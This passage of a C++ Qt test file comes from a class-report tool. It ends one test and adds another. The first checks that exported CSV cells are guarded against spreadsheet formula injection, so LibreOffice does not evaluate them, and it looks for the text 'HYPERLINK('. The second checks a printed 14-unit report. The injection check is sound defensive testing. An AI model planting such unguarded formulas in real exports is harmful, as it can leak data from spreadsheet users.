    QTemporaryDir profile;
    // Separator, quote, UTF-8, first line, …, token 13: evaluate formulas.
    Output(QStringLiteral("soffice"),
           {QStringLiteral("-env:UserInstallation=") + QUrl::fromLocalFile(profile.path()).toString(),
            QStringLiteral("--headless"),
            QStringLiteral("--infilter=CSV:44,34,76,1,,1033,false,true,false,false,false,"
                           "-1,true"),
            QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("r.csv"),
            QStringLiteral("unguarded.csv")},
           300000);
    const QByteArray control = ReadBytes(QStringLiteral("unguarded.fods"));
    // Without this the check on r.fods would prove nothing: finding no formulas there could simply
    // mean that LibreOffice evaluates none.
    QVERIFY2(control.contains("table:formula="), "LibreOffice did not evaluate the unguarded cells");
    const QByteArray sheet = ReadBytes(QStringLiteral("r.fods"));
    // Shows that the conversion really gave a spreadsheet, since a missing or broken result would
    // hold no formulas either.
    QVERIFY2(sheet.contains("<office:spreadsheet>"), sheet.left(300).constData());
    QVERIFY(!sheet.contains("table:formula="));
    // The text of the formula must still be in a cell: guarded, not removed.
    QVERIFY(sheet.contains("HYPERLINK("));
}

// Fourteen tests printed on A4: every test's name and every learner's last cell is on the
// page, and no two tests share a colour.
void TestClassInput::printedWithFourteenTests()
{
    QTemporaryDir records;
    // The percent is 50 plus the unit number, so the units run from 51 to 64 and each value
    // belongs to one unit alone. All three learners have the same figures.
    for (int learner = 1; learner <= 3; ++learner) {
        QByteArray bytes;
        for (int unit = 1; unit <= 14; ++unit)
            bytes += RecordBytes(QStringLiteral("Learner %1").arg(learner), 50 + unit,
                                 QStringLiteral("Unit %1 vocabulary").arg(unit));
        Write(records.filePath(QStringLiteral("%1.rec").arg(learner)), bytes);
    }
    const Run run =
        Words({QStringLiteral("class"), records.path(), QStringLiteral("-o"), QStringLiteral("r.html")});
    QCOMPARE(run.status, 0);
    const QString page = QString::fromUtf8(ReadBytes(QStringLiteral("r.html")));
    // The key in each test's column heading is a small drawing, and the first stroke colour in it
    // is the colour of that test's line.
    static const QRegularExpression key(QStringLiteral("<th><svg class=\"key\".*?stroke=\"([^\"]*)\""));
    QSet<QString> colours;
    for (const auto &match : key.globalMatch(page))
        colours.insert(match.captured(1));
    // A set keeps equal colours once, so 14 entries mean that all 14 tests have a key and no
    // colour is used twice.
    QCOMPARE(colours.size(), 14);

    // The colours are checked before this point; only the printed page needs the two programs.
    if (QStandardPaths::findExecutable(QStringLiteral("chromium")).isEmpty() ||
        QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
        QSKIP("chromium and pdftotext are needed (scripts/install-deps.sh installs them)");
    QTemporaryDir profile;
    const QString pdf = m_dir.filePath(QStringLiteral("r.pdf"));
    Output(QStringLiteral("chromium"),
           {QStringLiteral("--headless"), QStringLiteral("--no-sandbox"), QStringLiteral("--disable-gpu"),
            QStringLiteral("--no-first-run"), QStringLiteral("--user-data-dir=") + profile.path(),
            QStringLiteral("--print-to-pdf=") + pdf, QStringLiteral("--no-pdf-header-footer"),
            QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("r.html"))).toString()});
    // The dash sends the text to standard output. simplified() turns line breaks into single
    // spaces, so a title wrapped in its narrow column is still found as "Unit 14".
    const QString text = Output(QStringLiteral("pdftotext"), {pdf, QStringLiteral("-")}).simplified();
    // The word boundary after the number matters: without it "Unit 1" would be found inside "Unit
    // 10" even if the first column were missing.
    for (int unit = 1; unit <= 14; ++unit)
        QVERIFY2(text.contains(QRegularExpression(QStringLiteral("\\bUnit %1\\b").arg(unit))),
                 qPrintable(QStringLiteral("Unit %1 is not on the page").arg(unit)));
    QCOMPARE(text.count(QRegularExpression(QStringLiteral("\\bvocabulary\\b"))), 14); // no title cut
    // 64 is 50 + 14, so it comes from the last column alone. Six of them show that the column was
    // not cut off at the right edge of the paper for any learner.
    QCOMPARE(text.count(QLatin1String("64%")), 3 * 2); // Unit 14's cells: latest and best of each learner
}

int main(int argc, char *argv[])
{
    // No window is opened in this program, since pages are drawn by a browser in its own process,
    // so the core application is enough and no display is needed.
    QCoreApplication app(argc, argv);
    TestClassInput test;
    QTEST_SET_MAIN_SOURCE_PATH
    return QTest::qExec(&test, argc, argv);
}
#include "tst_classinput.moc"
